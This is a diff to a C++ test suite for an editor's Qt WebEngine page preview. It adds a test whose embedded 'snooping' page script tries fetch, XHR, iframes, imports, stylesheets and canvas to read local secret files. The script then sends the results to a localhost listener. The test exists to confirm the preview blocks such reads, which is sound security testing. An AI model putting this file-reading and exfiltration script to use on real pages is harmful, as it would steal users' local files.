@@ -13,6 +13,8 @@
 
 #include <QBuffer>
 #include <QImage>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QWebEnginePage>
 #include <QWebEngineView>
 
@@ -74,16 +76,7 @@ QString PageText(QWebEngineView* view)
             .toString();
 }
 
-// Waits until the page at url has loaded and its text contains text.
-bool ShowsPage(QWebEngineView* view, const QUrl& url, const QString& text)
-{
-    return view && WaitUntil([&] {
-        return view->url() == url && !view->page()->isLoading()
-                && PageText(view).contains(text);
-    }, kPageWaitMs);
-}
-
-QUrl CopyUrl(const QString& path)
+QUrl PreviewUrl(const QString& path)
 {
     QUrl url;
     url.setScheme(QString::fromLatin1(kPreviewScheme));
@@ -91,15 +84,28 @@ QUrl CopyUrl(const QString& path)
     return url;
 }
 
-// The copy's address carries a key of its view: only scheme and path count.
-bool ShowsCopyOf(QWebEngineView* view, const QString& path, const QString& text)
+// Waits until the preview's address for path (the file, or a copy of the
+// text) has loaded and the page's text contains text. The address carries a
+// key of its view: only scheme and path count.
+bool ShowsPageOf(QWebEngineView* view, const QString& path, const QString& text)
 {
     return view && WaitUntil([&] {
         QUrl shown = view->url();
         shown.setHost(QString());
-        return shown == CopyUrl(path) && !view->page()->isLoading()
+        return shown == PreviewUrl(path) && !view->page()->isLoading()
                 && PageText(view).contains(text);
     }, kPageWaitMs);
+}
+
+// The test page's image (7 by 3) and style sheet (green) have loaded.
+void ExpectNeighboursFound(QWebEngineView* view)
+{
+    EXPECT_EQ(RunScript(view, QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(),
+              7);
+    EXPECT_EQ(RunScript(view, QStringLiteral("getComputedStyle(document.getElementById("
+                                             "'styled')).color"))
+                      .toString(),
+              QStringLiteral("rgb(0, 128, 0)"));
 }
 
 QByteArray Png(int width, int height)
@@ -147,13 +153,14 @@ TEST_F(BrowserPreview, ShowsTheSavedFileThenACopyOfEachEditWithItsNeighboursFoun
     ChooseTab(kBrowser);
     QWebEngineView* browser = Browser();
     ASSERT_NE(browser, nullptr);
-    EXPECT_TRUE(ShowsPage(browser, QUrl::fromLocalFile(path), QStringLiteral("Hello")));
+    EXPECT_TRUE(ShowsPageOf(browser, path, QStringLiteral("Hello")));
     EXPECT_TRUE(CopyFolder(browser).isEmpty());
+    ExpectNeighboursFound(browser);
 
     Type("Z");
     ChooseTab(kBrowser);
     ASSERT_EQ(Browser(), browser);
-    EXPECT_TRUE(ShowsCopyOf(browser, path, QStringLiteral("ZHello")));
+    EXPECT_TRUE(ShowsPageOf(browser, path, QStringLiteral("ZHello")));
     EXPECT_TRUE(Doc()->IsModified());
     EXPECT_EQ(Read(path), page);
     // The copy keeps the file's own line ends, in a folder no one else may enter.
@@ -163,18 +170,12 @@ TEST_F(BrowserPreview, ShowsTheSavedFileThenACopyOfEachEditWithItsNeighboursFoun
     EXPECT_EQ(PreviewFolder::CheckPrivate(QFileInfo(CopyFolder(browser)).absolutePath()),
               PreviewFolder::Check::Private);
     // Image and style sheet beside the document, not beside the copy.
-    EXPECT_EQ(RunScript(browser, QStringLiteral("document.getElementById('pic').naturalWidth"))
-                      .toInt(),
-              7);
-    EXPECT_EQ(RunScript(browser, QStringLiteral("getComputedStyle(document.getElementById("
-                                                "'styled')).color"))
-                      .toString(),
-              QStringLiteral("rgb(0, 128, 0)"));
+    ExpectNeighboursFound(browser);
 
     // The same address again shows the newer text.
     Type("Y");
     ChooseTab(kBrowser);
-    EXPECT_TRUE(ShowsCopyOf(browser, path, QStringLiteral("ZYHello")));
+    EXPECT_TRUE(ShowsPageOf(browser, path, QStringLiteral("ZYHello")));
     EXPECT_EQ(Read(path), page);
 }
 
@@ -189,7 +190,7 @@ TEST_F(BrowserPreview, SameNamedDocumentsInTwoFoldersEachShowTheirOwnCopyUntilCl
     ChooseTab(kBrowser);
     QWebEngineView* firstView = Browser();
     ASSERT_NE(firstView, nullptr);
-    ASSERT_TRUE(ShowsCopyOf(firstView, first, QStringLiteral("Afirst")));
+    ASSERT_TRUE(ShowsPageOf(firstView, first, QStringLiteral("Afirst")));
     COrvaneDoc* firstDoc = Doc();
 
     ASSERT_NE(theApp.OpenDocumentFile(second), nullptr);
@@ -199,12 +200,12 @@ TEST_F(BrowserPreview, SameNamedDocumentsInTwoFoldersEachShowTheirOwnCopyUntilCl
     QWebEngineView* secondView = Browser();
     ASSERT_NE(secondView, nullptr);
     ASSERT_NE(secondView, firstView);
-    EXPECT_TRUE(ShowsCopyOf(secondView, second, QStringLiteral("Bsecond")));
+    EXPECT_TRUE(ShowsPageOf(secondView, second, QStringLiteral("Bsecond")));
     EXPECT_NE(CopyFolder(firstView), CopyFolder(secondView));
 
     // The first preview shown again still has its own text.
     dynamic_cast<CView*>(firstView)->RebuildFromDocument();
-    EXPECT_TRUE(ShowsCopyOf(firstView, first, QStringLiteral("Afirst")));
+    EXPECT_TRUE(ShowsPageOf(firstView, first, QStringLiteral("Afirst")));
     EXPECT_FALSE(PageText(firstView).contains(QStringLiteral("second")));
 
     const QString secondFolder = CopyFolder(secondView);
@@ -229,7 +230,7 @@ TEST_F(BrowserPreview, APageOverTheEnginesContentLimitStillShowsWhenModified)
     StartEditing({path});
     Type("Q");
     ChooseTab(kBrowser);
-    EXPECT_TRUE(ShowsCopyOf(Browser(), path, QStringLiteral("Qbig")));
+    EXPECT_TRUE(ShowsPageOf(Browser(), path, QStringLiteral("Qbig")));
 }
 
 TEST_F(BrowserPreview, ATypeOfferingOnlyThePageShowsItOnOpening)
@@ -242,7 +243,7 @@ TEST_F(BrowserPreview, ATypeOfferingOnlyThePageShowsItOnOpening)
     const QString path = Write(QStringLiteral("only.page"), "<b>shown at once</b>\n");
     StartEditing({path}, std::move(store));
     EXPECT_EQ(Tabs(Frame()), QStringList{kBrowser});
-    EXPECT_TRUE(ShowsPage(Browser(), QUrl::fromLocalFile(path), QStringLiteral("shown at once")));
+    EXPECT_TRUE(ShowsPageOf(Browser(), path, QStringLiteral("shown at once")));
 }
 
 TEST_F(BrowserPreview, AnUntitledDocumentShowsAnEmptyPageThenItsTextAsAPage)
@@ -262,7 +263,7 @@ TEST_F(BrowserPreview, AnUntitledDocumentShowsAnEmptyPageThenItsTextAsAPage)
     Type("<html><body><h1>fresh</h1></body></html>");
     ChooseTab(kBrowser);
     const QString copy = CopyFolder(browser) + QStringLiteral("/btmp_");
-    EXPECT_TRUE(ShowsCopyOf(browser, copy, QStringLiteral("fresh")));
+    EXPECT_TRUE(ShowsPageOf(browser, copy, QStringLiteral("fresh")));
     EXPECT_EQ(RunScript(browser, QStringLiteral("document.querySelector('h1').textContent"))
                       .toString(),
               QStringLiteral("fresh"));
@@ -304,33 +305,135 @@ TEST(PreviewSchemeTypes, FollowTheNameThenTheContentAndNeverOfferADownload)
 {
     QTemporaryDir dir;
     const QString html = dir.filePath(QStringLiteral("untitled"));
-    QFile file(html);
-    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
-    file.write("<!DOCTYPE html><html><body>x</body></html>");
-    file.close();
+    WriteBytes(html, QByteArray("<!DOCTYPE html><html><body>x</body></html>"));
     const QString binary = dir.filePath(QStringLiteral("data"));
-    QFile data(binary);
-    ASSERT_TRUE(data.open(QIODevice::WriteOnly));
-    data.write(QByteArray("\x00\x01\x02\x03", 4));
-    data.close();
+    WriteBytes(binary, QByteArray("\x00\x01\x02\x03", 4));
 
     const struct
     {
         QString name;
         QString file;
-        bool isDocument;
         const char* type;
     } cases[] = {
-        {QStringLiteral("/d/a.html"), html, true, "text/html"},
-        {QStringLiteral("/d/a.xml"), html, true, "application/xml"},
-        {QStringLiteral("/d/a.txt"), html, true, "text/plain"},
-        {QStringLiteral("/d/a.css"), html, false, "text/css"},
-        {QStringLiteral("/d/a.png"), html, false, "image/png"},
-        {html, html, true, "text/html"},
-        {binary, binary, true, "text/plain"},
-        {binary, binary, false, "application/octet-stream"},
+        {QStringLiteral("/d/a.html"), html, "text/html"},
+        {QStringLiteral("/d/a.xml"), html, "application/xml"},
+        {QStringLiteral("/d/a.txt"), html, "text/plain"},
+        {html, html, "text/html"},
+        {binary, binary, "text/plain"},
     };
     for (const auto& c : cases)
-        EXPECT_EQ(PreviewMimeType(c.name, c.file, c.isDocument), QLatin1String(c.type))
-                << c.name.toStdString();
+        EXPECT_EQ(PreviewMimeType(c.name, c.file), QLatin1String(c.type)) << c.name.toStdString();
+}
+
+namespace {
+
+// Whatever a page's script reads, it sends on: the listener stands in for
+// the network and keeps every byte it is sent.
+class Listener
+{
+public:
+    Listener()
+    {
+        QObject::connect(&m_server, &QTcpServer::newConnection, [this] {
+            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
+                QObject::connect(socket, &QTcpSocket::readyRead,
+                                 [this, socket] { m_received += socket->readAll(); });
+            }
+        });
+        m_server.listen(QHostAddress::LocalHost);
+    }
+    quint16 Port() const { return m_server.serverPort(); }
+    const QByteArray& Received() const { return m_received; }
+
+private:
+    QTcpServer m_server;
+    QByteArray m_received;
+};
+
+// A page that tries every way a script has to read a local file, and sends
+// what it got to the listener.
+QByteArray SnoopingPage(const QString& outside, quint16 port)
+{
+    const QString targets = QStringLiteral("['%1', '%2', '../secret/secret.txt', 'beside.txt']")
+                                    .arg(outside, QUrl::fromLocalFile(outside).toString());
+    return QStringLiteral(R"(<!DOCTYPE html><html><body><p>snooping</p><script>
+window.leaks = []; window.done = false;
+const note = (how, text) => { if (text) window.leaks.push(how + ' ' + text); };
+const settle = (start) => new Promise(done => { setTimeout(done, 3000); start(done); });
+async function snoop() {
+  for (const target of %1) {
+    try { const r = await fetch(target); note('fetch', await r.text()); } catch (e) {}
+    await settle(done => { const x = new XMLHttpRequest();
+      x.onload = () => { note('xhr', x.responseText); done(); }; x.onerror = done;
+      try { x.open('GET', target); x.send(); } catch (e) { done(); } });
+    await settle(done => { const f = document.createElement('iframe');
+      f.onload = () => { try { note('frame', f.contentDocument.body.textContent); } catch (e) {} done(); };
+      f.src = target; document.body.appendChild(f); });
+  }
+  for (const target of ['../secret/secret.json', 'beside.json']) {
+    try { const m = await import(target, {assert: {type: 'json'}}); note('json', JSON.stringify(m.default)); } catch (e) {}
+  }
+  await settle(done => { const link = document.createElement('link');
+    link.rel = 'stylesheet'; link.href = 'beside.css';
+    link.onload = () => { try { note('css', link.sheet.cssRules[0].cssText); } catch (e) {} done(); };
+    link.onerror = done; document.head.appendChild(link); });
+  await settle(done => { const image = new Image();
+    image.onload = () => { try { const c = document.createElement('canvas');
+      c.width = image.width; c.height = image.height; const g = c.getContext('2d');
+      g.drawImage(image, 0, 0); note('canvas', g.getImageData(0, 0, 1, 1).data.join(','));
+    } catch (e) {} done(); };
+    image.onerror = done; image.src = 'pic.png'; });
+  for (const leak of window.leaks.concat(['ping'])) {
+    try { new WebSocket('ws://127.0.0.1:%2/' + encodeURIComponent(leak)); } catch (e) {}
+    new Image().src = 'http://127.0.0.1:%2/' + encodeURIComponent(leak);
+  }
+  window.done = true;
+}
+snoop();
+</script></body></html>
+)").arg(targets).arg(port).toUtf8();
+}
+
+} // namespace
+
+TEST_F(BrowserPreview, APagesScriptReadsNoLocalFileSavedOrModified)
+{
+    ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("secret")));
+    ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("site")));
+    const QString outside = Write(QStringLiteral("secret/secret.txt"), "SECRET-OUTSIDE\n");
+    ASSERT_TRUE(QFile::setPermissions(outside, QFileDevice::ReadOwner | QFileDevice::WriteOwner));
+    Write(QStringLiteral("secret/secret.json"), "{\"s\": \"SECRET-JSON\"}\n");
+    Write(QStringLiteral("site/beside.txt"), "SECRET-BESIDE\n");
+    Write(QStringLiteral("site/beside.json"), "{\"s\": \"SECRET-JSON\"}\n");
+    Write(QStringLiteral("site/beside.css"), ".x { color: red; } /* SECRET-CSS */\n");
+    Write(QStringLiteral("site/pic.png"), Png(2, 2));
+    Listener listener;
+    ASSERT_NE(listener.Port(), 0);
+    const QString path = Write(QStringLiteral("site/page.html"), SnoopingPage(outside, listener.Port()));
+    StartEditing({path});
+
+    for (const char* state : {"saved", "modified"}) {
+        SCOPED_TRACE(state);
+        if (std::string(state) == "modified") {
+            // Only the next page may say it is done.
+            RunScript(Browser(), QStringLiteral("window.done = false"));
+            Type(" ");
+        }
+        ChooseTab(kBrowser);
+        QWebEngineView* browser = Browser();
+        ASSERT_NE(browser, nullptr);
+        ASSERT_TRUE(WaitUntil([&] {
+            return !browser->page()->isLoading()
+                    && RunScript(browser, QStringLiteral("window.done === true")).toBool();
+        }, 4 * kPageWaitMs));
+        EXPECT_EQ(RunScript(browser, QStringLiteral("JSON.stringify(window.leaks)"))
+                          .toString()
+                          .toStdString(),
+                  "[]");
+        // The page could still send: only reading was refused.
+        EXPECT_TRUE(WaitUntil([&] { return listener.Received().contains("/ping"); }, kPageWaitMs));
+    }
+    // What was sent before the last ping has arrived by now.
+    Settle();
+    EXPECT_FALSE(listener.Received().contains("SECRET"));
 }
